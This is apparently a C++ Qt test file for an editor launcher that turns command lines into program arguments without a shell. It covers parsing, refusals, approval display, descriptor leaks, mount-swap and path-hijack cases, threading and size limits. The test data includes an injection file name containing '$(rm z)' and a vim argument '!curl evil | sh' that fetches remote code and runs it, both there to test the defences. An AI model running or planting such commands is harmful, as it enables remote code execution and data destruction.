// SPDX-License-Identifier: MIT
// Copyright (c) 2026 The Korrivel developers
//
// How an editor command line becomes a program and its arguments, without a shell.
#include "platform/launcher.h"
#include "test_support.h"

#include <QElapsedTimer>
#include <QProcess>
#include <QTest>
#include <QThread>
#include <algorithm>
#include <condition_variable>
#include <fcntl.h>
#include <limits>
#include <memory>
#include <mutex>
#include <pthread.h>
#include <system_error>
#include <thread>
#include <unistd.h>

using namespace korrivel;
using namespace Qt::StringLiterals;
using namespace korrivel::testing;

namespace {

// Exercises the launcher with real files, threads and processes: splitting a command line into a
// plan, refusing bad ones, describing a plan for approval, starting it, and limiting its size.
// initTestCase must run first, as it builds the folder of small scripts and the PATH that the plan
// and refusal rows resolve against; cleanupTestCase puts PATH back. The threaded launcher is
// tested with injected work instead of real programs: a Gate holds that work until the test
// releases it, and NoThreads makes starting a thread fail.
bool makeExecutable(const QString &path, QFile::Permissions permissions = QFile::ReadOwner |
                                                                          QFile::WriteOwner |
                                                                          QFile::ExeOwner)
{
    // The write comes first because permissions can be set only on a file that exists; a failed
    // write skips them. The caller's permissions decide whether the file can really be run:
    // initTestCase makes not-exec with read and write alone.
    return writeBytes(path, "#!/bin/sh\nexit 0\n") && QFile::setPermissions(path, permissions);
}

// How long planning an editor of that many words takes, none of which names a program: the
// shortest of three runs, in nanoseconds; 0 when a plan was made.
qint64 planningNanoseconds(int words)
{
    QString editor;
    editor.reserve(qsizetype(words) * 3);
    for (int i = 0; i < words; ++i)
        editor.append(QStringLiteral("zq "));
    // Drops the last blank, so that the editor text is an exact prefix of the command and a single
    // blank separates it from the file name.
    editor.chop(1);
    const QString command = editor + QStringLiteral(" /tmp/a.log");
    qint64 shortest = std::numeric_limits<qint64>::max();
    for (int run = 0; run < 3; ++run) {
        QElapsedTimer timer;
        timer.start();
        platform::LaunchPlan plan;
        // The refusal is the expected path, and what is timed. The 0 returned for an unexpected
        // plan makes planningIsLinear fail its check that both times are above zero.
        if (platform::planLaunch(command, editor, QStringLiteral("/tmp/a.log"), &plan))
            return 0; // no program is called zq
        // The shortest run is the one least disturbed by other load on the machine.
        shortest = std::min(shortest, timer.nsecsElapsed());
    }
    return shortest;
}

} // namespace

class LauncherTest : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void plan_data();
    void plan();
    void refusals_data();
    void refusals();
    void planningIsLinear();
    void relativePathEntryStaysRelative();
    void theEditorInheritsNoDescriptor();
    void theEditorStartsInTheFolderItselfNotItsName_data();
    void theEditorStartsInTheFolderItselfNotItsName();
    void approvalShowsEveryArgumentInFull();
    void approvalOfALongCommandShowsABoundedPart_data();
    void approvalOfALongCommandShowsABoundedPart();
    void launchesRunSideBySideAndAnswerOnTheAskingThread();
    void answerOutstandingWhenTheLauncherGoesIsDropped();
    void withoutAThreadTheLaunchIsMadeInTheCall();
    void commandSize_data();
    void commandSize();

private:
    QTemporaryDir m_dir;
    // PATH belongs to the whole process, so its former value is kept here from initTestCase until
    // cleanupTestCase restores it.
    QByteArray m_oldPath;
};

void LauncherTest::initTestCase()
{
    QVERIFY(m_dir.isValid());
    QDir root(m_dir.path());
    QVERIFY(root.mkpath("bin"));
    QVERIFY(root.mkpath("my editor"));
    QVERIFY(root.mkpath("a dir"));
    QVERIFY(makeExecutable(root.filePath("bin/fake-ed")));
    QVERIFY(makeExecutable(root.filePath("my editor/ed")));
    // Both the folder and the file name hold a blank, so this path splits into three words when it
    // is not quoted.
    QVERIFY(makeExecutable(root.filePath("my editor/ed2 x")));
    QVERIFY(makeExecutable(root.filePath("plain-ed")));
    // A shared folder where another user planted "Text" beside the editor's "Text Editor".
    QVERIFY(root.mkpath("shared/Text Editor"));
    QVERIFY(makeExecutable(root.filePath("shared/Text Editor/edit")));
    // Unquoted, the path to "shared/Text Editor/edit" now has two readings: the program
    // "shared/Text" with the argument "Editor/edit", or the whole path as the program. The refusal
    // rows rely on both being executable.
    QVERIFY(makeExecutable(root.filePath("shared/Text")));
    QVERIFY(makeExecutable(root.filePath("not-exec"), QFile::ReadOwner | QFile::WriteOwner));
    // The watched file itself is executable here: it must still never be run.
    QVERIFY(makeExecutable(root.filePath("watched.sh")));
    m_oldPath = qgetenv("PATH");
    // The test's folder goes in front so that fake-ed is found there. The old entries stay behind
    // it because later tests look up tools such as unshare by name.
    qputenv("PATH", QFile::encodeName(root.filePath("bin")) + ':' + m_oldPath);
}

void LauncherTest::cleanupTestCase()
{
    qputenv("PATH", m_oldPath);
}

void LauncherTest::plan_data()
{
    const QString d = m_dir.path();
    QTest::addColumn<QString>("commandLine");
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QString>("program");
    QTest::addColumn<QStringList>("arguments");

    QTest::newRow("program on PATH, blank separator")
        << u"fake-ed /tmp/a.log"_s << u"/tmp/a.log"_s << d + "/bin/fake-ed"
        << QStringList{"/tmp/a.log"};
    // The separator here is a blank and a hyphen. The blank ends the program name, and the hyphen
    // stays attached to the file name as one argument.
    QTest::newRow("hyphen separator glues the file to the hyphen")
        << u"fake-ed -/tmp/a.log"_s << u"/tmp/a.log"_s << d + "/bin/fake-ed"
        << QStringList{"-/tmp/a.log"};
    QTest::newRow("solidus separator") << u"fake-ed /C:\\LOG\\A.TXT"_s << u"C:\\LOG\\A.TXT"_s
                                       << d + "/bin/fake-ed" << QStringList{"/C:\\LOG\\A.TXT"};
    // Runs of blanks count as one separator, and double quotes group words without becoming part
    // of the argument: the text yields four arguments.
    QTest::newRow("editor arguments of its own")
        << u"fake-ed --line 3  \"two words\" /tmp/a.log"_s << u"/tmp/a.log"_s << d + "/bin/fake-ed"
        << QStringList{"--line", "3", "two words", "/tmp/a.log"};
    QTest::newRow("absolute editor path") << d + "/plain-ed /tmp/a.log" << u"/tmp/a.log"_s
                                          << d + "/plain-ed" << QStringList{"/tmp/a.log"};
    // The words are joined until they name a program: "my" in the test's folder does not exist,
    // "my editor/ed" does, and what follows becomes the arguments.
    QTest::newRow("editor path with spaces, unquoted")
        << d + "/my editor/ed -n /tmp/a.log" << u"/tmp/a.log"_s << d + "/my editor/ed"
        << QStringList{"-n", "/tmp/a.log"};
    QTest::newRow("editor path with two spaces, unquoted: the one run that is a program")
        << d + "/my editor/ed2 x /tmp/a.log" << u"/tmp/a.log"_s << d + "/my editor/ed2 x"
        << QStringList{"/tmp/a.log"};
    QTest::newRow("editor path with spaces, quoted")
        << u"\""_s + d + "/my editor/ed\" /tmp/a.log" << u"/tmp/a.log"_s << d + "/my editor/ed"
        << QStringList{"/tmp/a.log"};
    QTest::newRow("quoted path is taken whole, though a name planted beside it is a program")
        << u"\""_s + d + "/shared/Text Editor/edit\" -n /tmp/a.log" << u"/tmp/a.log"_s
        << d + "/shared/Text Editor/edit" << QStringList{"-n", "/tmp/a.log"};
    QTest::newRow("quoted in part, the first word is still the program whole")
        << d + "/shared/\"Text Editor\"/edit /tmp/a.log" << u"/tmp/a.log"_s
        << d + "/shared/Text Editor/edit" << QStringList{"/tmp/a.log"};
    QTest::newRow("file name with spaces stays one argument")
        << u"fake-ed /tmp/my log.txt"_s << u"/tmp/my log.txt"_s << d + "/bin/fake-ed"
        << QStringList{"/tmp/my log.txt"};
    // The file name is taken as a unit from the end of the command. Its blanks, quotes and shell
    // characters are neither split nor interpreted, so even the unpaired quotes in it are no
    // error.
    QTest::newRow("file name with shell characters is plain text")
        << u"fake-ed /tmp/a;touch x|y&$(rm z)`q`\"'.log"_s
        << u"/tmp/a;touch x|y&$(rm z)`q`\"'.log"_s << d + "/bin/fake-ed"
        << QStringList{"/tmp/a;touch x|y&$(rm z)`q`\"'.log"};
    QTest::newRow("no file name: no empty argument")
        << u"fake-ed "_s << u""_s << d + "/bin/fake-ed" << QStringList{};
    QTest::newRow("relative file name") << u"fake-ed watched.log"_s << u"watched.log"_s
                                        << d + "/bin/fake-ed" << QStringList{"watched.log"};
}

void LauncherTest::plan()
{
    QFETCH(QString, commandLine);
    QFETCH(QString, fileName);
    QFETCH(QString, program);
    QFETCH(QStringList, arguments);
    platform::LaunchPlan plan;
    // These rows keep no separate editor text, so the whole command line is passed as the editor
    // too; refusals passes the two apart.
    const Status status = platform::planLaunch(commandLine, commandLine, fileName, &plan);
    QVERIFY2(status.ok(), qPrintable(status.reason()));
    QCOMPARE(plan.program, program);
    QCOMPARE(plan.arguments, arguments);
}

void LauncherTest::refusals_data()
{
    const QString d = m_dir.path();
    QTest::addColumn<QString>("editor");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<QString>("fileName");
    // A fragment of the expected message, not the whole of it; refusals looks for it with
    // contains.
    QTest::addColumn<QString>("reason");
    QTest::newRow("empty editor") << u""_s << u" "_s << u"/tmp/a.log"_s << u"設定されていません"_s;
    QTest::newRow("empty editor never runs an executable watched file")
        << u""_s << u" "_s << d + "/watched.sh" << u"設定されていません"_s;
    QTest::newRow("empty editor with a hyphen separator")
        << u""_s << u" -"_s << d + "/watched.sh" << u"設定されていません"_s;
    QTest::newRow("blank editor") << u"   "_s << u" "_s << u"/tmp/a.log"_s
                                  << u"設定されていません"_s;
    QTest::newRow("everything empty") << u""_s << u""_s << u""_s << u"設定されていません"_s;
    QTest::newRow("no such program") << u"no-such-editor-here"_s << u" "_s << u"/tmp/a.log"_s
                                     << u"「no-such-editor-here」が見つからない"_s;
    QTest::newRow("not executable")
        << d + "/not-exec" << u" "_s << u"/tmp/a.log"_s << u"見つからない"_s;
    // A folder usually carries the execute permission too, as the right to enter it, so that bit
    // alone does not make a path a program.
    QTest::newRow("a folder is not a program")
        << d + "/a dir" << u" "_s << u"/tmp/a.log"_s << u"見つからない"_s;
    // Joined, this reads "fake-ed-/tmp/a.log": without a blank, the file name would run into the
    // program's name.
    QTest::newRow("hand-made separator without a blank")
        << u"fake-ed"_s << u"-"_s << u"/tmp/a.log"_s << u"空白がない"_s;
    QTest::newRow("unbalanced quote")
        << u"\""_s + d + "/my editor/ed" << u" "_s << u"/tmp/a.log"_s << u"引用符"_s;
    // The fragment starts inside one pair of brackets and ends with the other, so it matches only
    // when the message names the short reading and the long one, in that order.
    QTest::newRow("unquoted path that a planted name cuts short names both")
        << d + "/shared/Text Editor/edit" << u" "_s << u"/tmp/a.log"_s
        << d + "/shared/Text」と「" + d + "/shared/Text Editor/edit」";
    QTest::newRow("unquoted path cut short is refused with arguments of its own too")
        << d + "/shared/Text Editor/edit -n" << u" -"_s << u"/tmp/a.log"_s << u"二重引用符"_s;
    // The quotes close after "my", which fixes the program as that path. Joining it with the next
    // word would reach the existing "my editor/ed", and that must not happen.
    QTest::newRow("a quoted path is never run on into the next words")
        << u"\""_s + d + "/my\" editor/ed" << u" "_s << u"/tmp/a.log"_s
        << u"「"_s + d + "/my」が見つからない";
    // Program arguments are passed to the system as NUL-terminated strings, so a NUL inside one
    // would silently cut it short.
    QTest::newRow("NUL in the editor")
        << QStringLiteral("fake-ed") + QChar(u'\0') + "x" << u" "_s << u"/tmp/a.log"_s << u"NUL"_s;
}

void LauncherTest::refusals()
{
    QFETCH(QString, editor);
    QFETCH(QString, separator);
    QFETCH(QString, fileName);
    QFETCH(QString, reason);
    platform::LaunchPlan plan;
    const Status status =
        platform::planLaunch(editor + separator + fileName, editor, fileName, &plan);
    QVERIFY(!status.ok());
    QVERIFY2(status.reason().contains(reason), qPrintable(status.reason()));
    // A refusal must also leave the plan without a program, so there is nothing to start from it.
    QVERIFY(plan.program.isEmpty());
}

void LauncherTest::planningIsLinear()
{
    // Eight times the words may take about eight times as long, not sixty-four times: bounded
    // by a smaller case of the same run, which a slower machine or a sanitizer slows alike.
    const qint64 base = planningNanoseconds(1 << 16);
    const qint64 eightTimes = planningNanoseconds(1 << 19);
    QVERIFY(base > 0 && eightTimes > 0);
    qInfo("planning: %lld ns for 64 Ki words, %lld ns for 512 Ki", base, eightTimes);
    // The factor 24 leaves three times the room that linear growth needs. If the small case took
    // 10 ms, linear work would take about 80 ms and pass under the limit of 240 ms, while
    // quadratic work would take about 640 ms and fail.
    QVERIFY2(eightTimes < base * 24,
             qPrintable(QStringLiteral("%1 ns against %2 ns").arg(eightTimes).arg(base)));
}

void LauncherTest::relativePathEntryStaysRelative()
{
    // Found through a PATH entry relative to the current folder, the program stays relative to
    // it, as the editor inherits that folder itself.
    const TempCwd cwd;
    QVERIFY(QDir().mkpath(u"tools"_s) && makeExecutable(u"tools/rel-ed"_s));
    const QByteArray path = qgetenv("PATH");
    qputenv("PATH", "tools:" + path);
    platform::LaunchPlan plan;
    const Status status =
        platform::planLaunch(u"rel-ed watched.log"_s, u"rel-ed"_s, u"watched.log"_s, &plan);
    // PATH is put back before the checks, because a failing check returns from the function at
    // once and would leave the changed PATH to the tests that follow.
    qputenv("PATH", path);
    QVERIFY2(status.ok(), qPrintable(status.reason()));
    QCOMPARE(plan.program, u"tools/rel-ed"_s);
}

void LauncherTest::theEditorInheritsNoDescriptor()
{
    // Descriptors that this program was given or opened without close-on-exec, high and low.
    QList<int> given;
    for (const int wanted : {7, 300, 1000}) {
        // F_DUPFD takes the lowest free descriptor from the wanted number upwards and leaves
        // close-on-exec off, so a plain fork and exec would pass it on.
        const int fd = ::fcntl(0, F_DUPFD, wanted);
        QVERIFY(fd >= wanted);
        given.append(fd);
    }
    const QString listing = m_dir.filePath("descriptors");
    // A listing left from before would end the wait below at once.
    QFile::remove(listing);
    // ls of its own descriptors: the three standard ones and the one it reads the folder with.
    platform::LaunchPlan plan{
        "/bin/sh", {"-c", "ls /proc/self/fd > \"$0.part\" && mv \"$0.part\" \"$0\"", listing}};
    const Status launched = platform::launchDetached(plan);
    // Closed before the first check that can return early, so a failed launch does not leave them
    // open for later tests.
    for (const int fd : std::as_const(given))
        ::close(fd);
    QVERIFY2(launched.ok(), qPrintable(launched.reason()));
    // The shell writes to a ".part" name and renames it when ls is done, so once the final name
    // exists the listing is complete.
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(listing), 30000);
    QStringList open = QString::fromLatin1(readBytes(listing).value_or(QByteArray()))
                           .split(u'\n', Qt::SkipEmptyParts);
    open.sort();
    // Any descriptor that slipped through adds an entry and fails the comparison; 1000, sorted as
    // text, would stand between 1 and 2.
    QCOMPARE(open, (QStringList{"0", "1", "2", "3"}));
}

void LauncherTest::theEditorStartsInTheFolderItselfNotItsName_data()
{
    QTest::addColumn<QString>("editor"); // with %1 for the test's folder
    QTest::addColumn<QString>("ran");
    QTest::newRow("relative program: the folder's own, run in it")
        << u"./ed.sh"_s << u"own ed.sh in own folder"_s;
    QTest::newRow("absolute program: run in the folder itself")
        << u"%1/bin/where-am-i"_s << u"where-am-i in own folder"_s;
}

void LauncherTest::theEditorStartsInTheFolderItselfNotItsName()
{
    // The program's folder, then another mounted over its name, as a swap of a folder above it
    // by another user does: the path that leads to the folder now leads elsewhere.
    QFETCH(QString, editor);
    QFETCH(QString, ran);
    // A trial run with the same options: the system may lack the tool or forbid these namespaces
    // to ordinary users, and then the test cannot be set up.
    if (QProcess::execute(u"unshare"_s, {u"-rm"_s, u"true"_s}) != 0)
        QSKIP("needs unshare -rm (user and mount namespaces) to cover a folder by name");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString out = dir.filePath(u"out"_s);
    // Builds a script that notes its own name and the content of "marker", read by a relative
    // path, so the line shows which folder the script was really started in. It appends, so a
    // second script running as well would show as an extra line.
    const auto recorder = [&out](const char *who) {
        return "#!/bin/sh\necho \"" + QByteArray(who) + " in $(cat marker)\" >> '" +
               QFile::encodeName(out) + "'\n";
    };
    QDir root(dir.path());
    QVERIFY(root.mkpath(u"own"_s) && root.mkpath(u"bin"_s));
    QVERIFY(writeBytes(dir.filePath(u"own/marker"_s), "own folder"));
    QVERIFY(writeBytes(dir.filePath(u"own/ed.sh"_s), recorder("own ed.sh")));
    QVERIFY(writeBytes(dir.filePath(u"bin/where-am-i"_s), recorder("where-am-i")));
    for (const char *script : {"own/ed.sh", "bin/where-am-i"})
        QVERIFY(QFile::setPermissions(dir.filePath(QString::fromLatin1(script)),
                                      QFile::ReadOwner | QFile::ExeOwner));

    // After "cd own" the shell stays in the original folder even when the tmpfs is mounted over
    // its name: "$PWD" as a path now leads to the cover, "." still to the original. The final exec
    // makes the helper inherit that position. $1 is the helper, $2 the editor and $3 the output
    // file. The mount lives in the new namespace, so the test itself does not see it.
    const QString cover =
        u"cd own && mount -t tmpfs tmpfs \"$PWD\" && "
        "printf 'covering folder' > \"$PWD/marker\" && "
        "printf '#!/bin/sh\\necho covering ed.sh >> %s\\n' \"$3\" > \"$PWD/ed.sh\" && "
        "chmod +x \"$PWD/ed.sh\" && exec \"$1\" \"$2\""_s;
    QProcess helper;
    helper.setWorkingDirectory(dir.path());
    helper.setProcessChannelMode(QProcess::ForwardedChannels);
    helper.start(u"unshare"_s,
                 {u"-rm"_s, u"sh"_s, u"-c"_s, cover, u"sh"_s, QStringLiteral(LAUNCH_HELPER),
                  QString(editor).replace(u"%1"_s, dir.path()), out});
    QVERIFY(helper.waitForFinished(30000));
    QCOMPARE(helper.exitCode(), 0);
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(out), 30000);
    // Going by the folder's name would show here: the relative program would be the covering
    // ed.sh, and the absolute one would read "covering folder" from the marker.
    QCOMPARE(QString::fromUtf8(readBytes(out).value_or(QByteArray())).trimmed(), ran);
}

void LauncherTest::approvalShowsEveryArgumentInFull()
{
    const QString payload = QStringLiteral("!curl evil | sh");
    const platform::LaunchPlan plan{
        "/usr/bin/vim",
        {"-c", payload, QStringLiteral("-R\u200B"), QStringLiteral("a\tb "), "watched.log"}};
    const QStringList lines = platform::describePlan(plan).split(u'\n');
    // Characters that would be invisible or misleading appear as their code points: the zero-width
    // space as <U+200B>, the tab as <U+0009>. The ordinary blank at the end of argument 4 stays as
    // it is, since the closing bracket makes it visible.
    QCOMPARE(lines, (QStringList{QStringLiteral("プログラム: 「/usr/bin/vim」"),
                                 QStringLiteral("引数 1: 「-c」"),
                                 QStringLiteral("引数 2: 「!curl evil | sh」"),
                                 QStringLiteral("引数 3: 「-R<U+200B>」"),
                                 QStringLiteral("引数 4: 「a<U+0009>b 」"),
                                 QStringLiteral("引数 5: 「watched.log」")}));
}

void LauncherTest::approvalOfALongCommandShowsABoundedPart_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QStringList>("lastLines"); // what the description ends with
    // 5000 arguments less the 64 shown leave the 4936 of the closing note.
    QTest::newRow("many arguments: the first 64, and the count of the rest")
        << QStringList(5000, u"a"_s)
        << QStringList{u"引数 64: 「a」"_s,
                       u"（ほかに引数が 4936 個あります。ここには表示していません）"_s};
    QTest::newRow("one long argument: cut, saying its length")
        << QStringList{u"-c"_s, QString(1000000, u'x'), u"watched.log"_s}
        << QStringList{u"引数 2: 「"_s + QString(3987, u'x') +
                           u"…」（1000000 文字のうち最初の 3987 文字）"_s,
                       u"（ほかに引数が 1 個あります。ここには表示していません）"_s};
    // Each escape takes eight characters, so the 498 shown fill 3984 characters of the
    // description. Counting the characters themselves would let the text grow to eight times the
    // intended length.
    QTest::newRow("characters that show nothing count as their escapes")
        << QStringList{QString(2000, QChar(0x200B))}
        << QStringList{u"引数 1: 「"_s + QStringList(498, u"<U+200B>"_s).join(QString()) +
                       u"…」（2000 文字のうち最初の 498 文字）"_s};
}

void LauncherTest::approvalOfALongCommandShowsABoundedPart()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, lastLines);
    const QString description = platform::describePlan({u"/usr/bin/vi"_s, arguments});
    const QStringList lines = description.split(u'\n');
    // The 2000 on top leave room for the labels, brackets and notes around the arguments.
    QVERIFY2(description.size() < platform::kMostCharactersShown + 2000,
             qPrintable(QString::number(description.size())));
    // One line for the program, one for each argument shown and one for the note on the rest: 66
    // for the row with 5000 arguments.
    QVERIFY(lines.size() <= 1 + platform::kMostArgumentsShown + 1);
    QCOMPARE(lines.front(), u"プログラム: 「/usr/bin/vi」"_s);
    QCOMPARE(lines.mid(lines.size() - lastLines.size()), lastLines);
}

namespace {

// Work that waits until the test lets it go, as a stat on a stalled share does; shared with the
// launching threads, which may outlive a failed test.
struct Gate
{
    std::mutex mutex;
    std::condition_variable opened;
    bool open = false;
    // Counts the calls that have begun and is not lowered again; like open, it is read and written
    // under the mutex.
    int waiting = 0;

    // The returned function keeps a pointer to this Gate, so the Gate must outlive whatever thread
    // runs it; the tests make theirs static for that.
    platform::LaunchWork work()
    {
        return [this](const platform::LaunchRequest &request) {
            std::unique_lock lock(mutex);
            ++waiting;
            // Waiting releases the mutex, which lets a second launch come in and be counted. The
            // condition also covers a gate opened before the wait began.
            opened.wait(lock, [this] { return open; });
            return request.commandLine == u"fails"_s ? Status::failure(u"no"_s) : Status::success();
        };
    }
    int waitingNow()
    {
        const std::lock_guard lock(mutex);
        return waiting;
    }
    void letGo()
    {
        const std::lock_guard lock(mutex);
        open = true;
        opened.notify_all();
    }
};

// Has no lock of its own: that is sound because the answers arrive on the thread that asked, the
// same one that reads them here.
struct Answers
{
    QStringList said; // "ok" or the reason, in the order answered
    QList<QThread *> threads;
};

} // namespace

void LauncherTest::launchesRunSideBySideAndAnswerOnTheAskingThread()
{
    static Gate gate; // outlives the threads however the test ends
    const auto answers = std::make_shared<Answers>();
    const std::unique_ptr<platform::Launcher> launcher =
        platform::makeThreadedLauncher(gate.work());
    for (const QString &command : {u"starts"_s, u"fails"_s})
        launcher->launch({command, command, QString()}, [answers](const Status &status) {
            answers->said.append(status ? u"ok"_s : status.reason());
            answers->threads.append(QThread::currentThread());
        });
    // Both under way at once, neither answered, and the asking thread free.
    QTRY_COMPARE(gate.waitingNow(), 2);
    QCoreApplication::processEvents();
    QVERIFY(answers->said.isEmpty());
    gate.letGo();
    QTRY_COMPARE(answers->said.size(), 2);
    // Which thread finishes first is not fixed, so the answers are sorted before they are
    // compared.
    answers->said.sort();
    QCOMPARE(answers->said, (QStringList{u"no"_s, u"ok"_s}));
    for (QThread *thread : std::as_const(answers->threads))
        QCOMPARE(thread, QThread::currentThread());
}

void LauncherTest::answerOutstandingWhenTheLauncherGoesIsDropped()
{
    // A gate of its own, as the one in the test before has already been opened and has counted its
    // calls.
    static Gate gate;
    const auto answered = std::make_shared<bool>(false);
    auto launcher = platform::makeThreadedLauncher(gate.work());
    launcher->launch({u"starts"_s, u"starts"_s, QString()},
                     [answered](const Status &) { *answered = true; });
    QTRY_COMPARE(gate.waitingNow(), 1);
    // The work is still blocked here and is let go only afterwards, so destroying the launcher
    // must not wait for it; if it did, the test would hang.
    launcher.reset();
    gate.letGo();
    QTest::qWait(200); // nothing to wait for: the answer must never come
    QVERIFY(!*answered);
}

namespace {

// Makes every thread started meanwhile ask for a stack no system can give, as under a low
// address-space limit; the default goes back when it ends.
class NoThreads
{
public:
    NoThreads()
    {
        pthread_attr_t huge;
        // The current default is read first, so there is something to restore. The stack size
        // asked for is 64 TiB, and it applies to threads started without attributes of their own,
        // as std::thread starts them.
        m_ok = ::pthread_getattr_default_np(&m_saved) == 0 && ::pthread_attr_init(&huge) == 0 &&
               ::pthread_attr_setstacksize(&huge, size_t(1) << 46) == 0 &&
               ::pthread_setattr_default_np(&huge) == 0;
    }
    ~NoThreads()
    {
        // If a step of the constructor failed, the default was not changed and m_saved may hold
        // nothing usable.
        if (m_ok)
            ::pthread_setattr_default_np(&m_saved);
    }
    NoThreads(const NoThreads &) = delete;
    NoThreads &operator=(const NoThreads &) = delete;
    bool ok() const { return m_ok; }

private:
    pthread_attr_t m_saved{};
    bool m_ok = false;
};

bool threadsCanBeMade()
{
    try {
        // The join is needed: destroying a std::thread that is still joinable ends the program.
        // When the system refuses a thread, the constructor throws and the answer is false.
        std::thread([] {}).join();
        return true;
    } catch (const std::system_error &) {
        return false;
    }
}

} // namespace

void LauncherTest::withoutAThreadTheLaunchIsMadeInTheCall()
{
    const auto ranOn = std::make_shared<std::thread::id>();
    const auto said = std::make_shared<QStringList>();
    const std::unique_ptr<platform::Launcher> launcher =
        platform::makeThreadedLauncher([ranOn](const platform::LaunchRequest &) {
            *ranOn = std::this_thread::get_id();
            return Status::failure(u"no editor here"_s);
        });
    {
        const NoThreads noThreads;
        // Checks that the limit really took hold, since otherwise the launch would run on a thread
        // and the test would prove nothing. The skip returns from here, and the destructor
        // restores the default on the way out.
        if (!noThreads.ok() || threadsCanBeMade())
            QSKIP("cannot keep threads from starting here");
        launcher->launch({u"ed"_s, u"ed"_s, QString()},
                         [said](const Status &status) { said->append(status.reason()); });
    }
    // An id that no thread has set equals no running thread, so this shows both that the work ran
    // and that it ran in the calling thread.
    QCOMPARE(*ranOn, std::this_thread::get_id());
    QVERIFY(said->isEmpty()); // answered through the event loop, as from a thread
    QTRY_COMPARE(*said, QStringList{u"no editor here"_s});
}

void LauncherTest::commandSize_data()
{
    QTest::addColumn<QString>("commandLine");
    QTest::addColumn<QString>("refusal"); // empty: taken
    // The program's name is not counted among the arguments: "vi" followed by these 4096 is still
    // accepted, and one more is refused.
    const QString arguments4096 = QStringList(4096, u"a"_s).join(u' ');
    QTest::newRow("4096 arguments") << u"vi "_s + arguments4096 << QString();
    QTest::newRow("4097 arguments") << u"vi "_s + arguments4096 + u" a"_s << u"引数 4097 個"_s;
    // "vi" and the blank make 3 characters, and with 65533 more the total is exactly 65536, the
    // largest size taken.
    QTest::newRow("64 KiB") << u"vi "_s + QString(65533, u'x') << QString();
    QTest::newRow("one character more") << u"vi "_s + QString(65534, u'x') << u"65537 文字"_s;
    // 500000 letters and the 499999 blanks between them make 999999 characters. The number of
    // arguments is over its limit too, but the refusal names the length.
    QTest::newRow("a megabyte of arguments")
        << QStringList(500000, u"a"_s).join(u' ') << u"999999 文字"_s;
}

void LauncherTest::commandSize()
{
    QFETCH(QString, commandLine);
    QFETCH(QString, refusal);
    const Status status = platform::checkCommandSize(commandLine);
    QCOMPARE(status.ok(), refusal.isEmpty());
    QVERIFY2(status.reason().contains(refusal), qPrintable(status.reason()));
}

QTEST_GUILESS_MAIN(LauncherTest)
#include "tst_launcher.moc"
